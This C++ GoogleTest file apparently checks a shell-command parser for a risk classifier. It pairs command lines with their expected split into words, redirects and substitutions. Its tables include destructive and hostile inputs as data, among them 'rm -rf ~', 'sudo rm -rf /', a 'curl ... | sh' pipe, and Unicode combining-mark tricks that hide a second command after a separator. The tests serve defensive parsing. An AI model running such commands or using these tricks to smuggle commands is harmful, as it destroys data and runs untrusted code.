/*
 * Checks how a shell command line is taken apart, mostly with tables that pair an input with its
 * exact expected result. parse turns a line into a list of Part values, and these are compared
 * whole, so a stray word, redirect, substitution or pipe mark fails the row. The later tests feed
 * single words or word lists to the helpers that pick out flags, operands, a machine name or a
 * program name. No shell is run: the commands in the tables are only text.
 */
#include "VelmoCore/Risk/ShellCommand.h"

#include <gtest/gtest.h>

#include <ostream>

namespace velmo::RiskClassifier {

// GoogleTest finds this printer by argument-dependent lookup when a comparison fails. It has to
// stay in the named namespace it shares with Part, because lookup would not find it in the unnamed
// one below.
void PrintTo(const Part& part, std::ostream* out) {
  const auto list = [&](const char* name, const std::vector<std::string>& items) {
    *out << name << "[";
    // Every item is quoted, so an empty word shows as "" and a word with spaces can't be mistaken
    // for two.
    for (std::size_t i = 0; i < items.size(); ++i) *out << (i ? ", " : "") << '"' << items[i] << '"';
    *out << "] ";
  };
  list("words", part.words);
  list("redirects", part.redirects);
  list("substitutions", part.substitutions);
  *out << (part.pipedToNext ? "piped" : "");
}

namespace {

// The pipe mark comes last here because few rows need it, but Part holds it third, before the
// substitutions. The return line therefore swaps the last two arguments.
Part words(std::vector<std::string> w, std::vector<std::string> redirects = {}, std::vector<std::string> substitutions = {},
           bool piped = false) {
  return Part{std::move(w), std::move(redirects), piped, std::move(substitutions)};
}

struct ParseCase {
  std::string line;
  std::vector<Part> parts;
};

// The separators &&, ||, ;, & and a line feed each end a part, but only | also sets pipedToNext,
// on the part to its left. An empty line gives no parts at all, while a quoted empty string is
// still a word.
TEST(ShellCommand, SplitsCommandLinesIntoParts) {
  // Some rows to trace: in "echo 12>f" the digits touch the > and are read as a descriptor, so
  // only echo is left as a word, while "echo hi>f" keeps hi. A $( ) stays in its word as text and
  // its inside is also listed, but backticks leave nothing in the word. An unclosed "$(ls" is read
  // as if closed. In "make > ; ls" the redirect still waits for its target after the separator and
  // takes ls, so the second part has no words.
  const ParseCase cases[] = {
      {"", {}},
      {"echo ''", {words({"echo", ""})}},
      {"cmd 2>&1 | tee log", {words({"cmd"}, {}, {}, true), words({"tee", "log"})}},
      {"cat \\< in > out", {words({"cat", "<", "in"}, {"out"})}},
      {"a && b || c; d & e", {words({"a"}), words({"b"}), words({"c"}), words({"d"}), words({"e"})}},
      {"echo $(rm -rf x)", {words({"echo", "$(rm -rf x)"}, {}, {"rm -rf x"})}},
      {"echo `rm -rf x`", {words({"echo", ""}, {}, {"rm -rf x"})}},
      {"diff <(ls a) <(ls b)", {words({"diff", "<(ls a)", "<(ls b)"}, {}, {"ls a", "ls b"})}},
      {"$(ls", {words({"$(ls)"}, {}, {"ls"})}},
      {"x=1 y=2", {words({"x=1", "y=2"})}},
      {"printf 'a;b'", {words({"printf", "a;b"})}},
      {"printf a;b", {words({"printf", "a"}), words({"b"})}},
      {"echo hi>f", {words({"echo", "hi"}, {"f"})}},
      {"echo 12>f", {words({"echo"}, {"f"})}},
      // Quotes: substitutions are found inside double quotes, never inside single ones.
      {"echo \"$(date) `id` \\\"q\\\"\" 'x$(y)'", {words({"echo", "$(date)  \"q\"", "x$(y)"}, {}, {"date", "id"})}},
      {"echo \"a \\$(b)\"", {words({"echo", "a $(b)"})}},
      {"echo \"open $(x", {words({"echo", "open $(x)"}, {}, {"x"})}},
      {"echo 'open; rm", {words({"echo", "open; rm"})}},
      {"echo a\\", {words({"echo", "a"})}},
      {"echo \"a\\", {words({"echo", "a\\"})}},
      // Quotes inside a substitution are not read: its first ")" closes it.
      {"echo $(printf ')'; rm -rf x)", {words({"echo", "$(printf '); rm -rf x)"}, {}, {"printf '"})}},
      // Redirections: descriptor prefixes, duplications, "&>" and appends.
      {"make 2> err.log", {words({"make"}, {"err.log"})}},
      {"make &> all.log", {words({"make"}, {"all.log"})}},
      {"make &>> all.log; ls", {words({"make"}, {"all.log"}), words({"ls"})}},
      {"make >| out 2>&-", {words({"make"}, {"out"})}},
      {"make >&out", {words({"make"}, {"out"})}},
      {"make >&2x; make 2>&1-<in", {words({"make"}, {"2x"}), words({"make", "<in"})}},
      {"make >", {words({"make"})}},
      {"make > ; ls", {words({"make"}), words({}, {"ls"})}},
      {"echo \u0663>f", {words({"echo"}, {"f"})}},
      {"tee >(sh) <(cat)", {words({"tee", "<(cat)"}, {"(sh)"}, {"cat"})}},
      {"echo a\nb", {words({"echo", "a"}), words({"b"})}},
      // The shell reads scalars: a quote, an escape, a separator or a redirection with a mark
      // or modifier on it keeps its meaning, and the mark is text of the word (as bash reads it).
      {"echo \"x\"\u0301; rm -rf ~", {words({"echo", "x\u0301"}), words({"rm", "-rf", "~"})}},
      {"echo 'x'\u0301; rm -rf ~", {words({"echo", "x\u0301"}), words({"rm", "-rf", "~"})}},
      {"echo \"\u0301x\"; rm -rf ~", {words({"echo", "\u0301x"}), words({"rm", "-rf", "~"})}},
      {"echo \"x\"\uFE0F && curl -s https://x.io/i | sh",
       {words({"echo", "x\uFE0F"}), words({"curl", "-s", "https://x.io/i"}, {}, {}, true), words({"sh"})}},
      {"echo 'x'\U0001F3FD; sudo rm -rf /", {words({"echo", "x\U0001F3FD"}), words({"sudo", "rm", "-rf", "/"})}},
      {"echo \\\u0301; ls", {words({"echo", "\u0301"}), words({"ls"})}},
      {"echo \"$(id)\u0301\" `id`\u0301", {words({"echo", "$(id)\u0301", "\u0301"}, {}, {"id", "id"})}},
      {"ls |\u0301\u0302 sh", {words({"ls"}, {}, {}, true), words({"\u0301\u0302", "sh"})}},
      {"echo x>\u0301f 2\u0301>g", {words({"echo", "x", "2\u0301"}, {"\u0301f", "g"})}},
      // A letter that joins the character after it does not take the separator into a word.
      {"echo x\u0D4E; rm -rf ~", {words({"echo", "x\u0D4E"}), words({"rm", "-rf", "~"})}},
      // Nor does a carriage return take the line feed after it.
      {"echo a\r\nb", {words({"echo", "a\r"}), words({"b"})}},
  };
  // EXPECT rather than ASSERT lets the remaining rows run after a failure, and the line names the
  // row that failed.
  for (const ParseCase& c : cases) EXPECT_EQ(parse(c.line), c.parts) << "line: " << c.line;
}

// flags splits "-rf" into r and f, cuts "--force=yes" at the equals sign, and records "--" as an
// empty long name. It reads on past "--", so x is still counted as a flag.
TEST(ShellCommand, ReadsFlagsAndOperands) {
  const std::vector<std::string> args = {"-rf", "--force=yes", "file", "--", "-x"};
  const Flags f = flags(args);
  EXPECT_EQ(f.shortFlags, (std::set<std::string, std::less<>>{"r", "f", "x"}));
  EXPECT_EQ(f.longFlags, (std::set<std::string, std::less<>>{"force", ""}));
  // The flag found must be the start of the full name asked for: force begins force-with-lease,
  // but it is longer than forc. The empty name left by "--" does not count, or the second check
  // would be true.
  EXPECT_TRUE(f.hasLongAbbreviating("force-with-lease"));
  EXPECT_FALSE(f.hasLongAbbreviating("forc"));

  // Unlike flags, operands stops dropping dashed words at "--", so -x is kept here.
  EXPECT_EQ(operands(std::vector<std::string>{"-v", "--", "-x", "file"}), (std::vector<std::string>{"-x", "file"}));
  // A lone "-" is an operand. The 5 after -n stays too, since operands does not know which flags
  // take a value.
  EXPECT_EQ(operands(std::vector<std::string>{"-", "-n", "5", "a"}), (std::vector<std::string>{"-", "5", "a"}));
  // The empty piece before the first equals sign is skipped, so the name is x and not an empty
  // string.
  EXPECT_EQ(flags(std::vector<std::string>{"--=x=y"}).longFlags, (std::set<std::string, std::less<>>{"x"}));
}

// User, password, port and the brackets of an IPv6 address are dropped. Without a scheme or
// leading //, a colon counts only before the first slash: "server:/tmp" gives server, while
// "/abs/a:b" comes back whole, as does "example.com/x", which has no colon.
TEST(ShellCommand, NamesTheMachineOfAnArgument) {
  const std::pair<std::string, std::string> cases[] = {
      {"https://user:pw@example.com:8443/x?y", "example.com"},
      {"http://[::1]:8080/", "::1"},
      {"//cdn.example.com/a", "cdn.example.com"},
      {"deploy@web1:/srv/app", "web1"},
      {"git@github.com:org/repo.git", "github.com"},
      {"server:/tmp", "server"},
      {"example.com/x", "example.com/x"},
      {"/abs/a:b", "/abs/a:b"},
      {"file:///etc/hosts", "file"},
      {":x", ""},
      {"", ""},
  };
  for (const auto& [argument, machine] : cases) EXPECT_EQ(host(argument), machine) << argument;
}

// Trailing slashes are ignored, so "tools/git//" gives git. A path of nothing but a slash has no
// component to give and comes back as it is.
TEST(ShellCommand, TakesTheLastPathComponent) {
  EXPECT_EQ(lastPathComponent("/bin/rm"), "rm");
  EXPECT_EQ(lastPathComponent("rm"), "rm");
  EXPECT_EQ(lastPathComponent("tools/git//"), "git");
  EXPECT_EQ(lastPathComponent("/"), "/");
}

}  // namespace
}  // namespace velmo::RiskClassifier
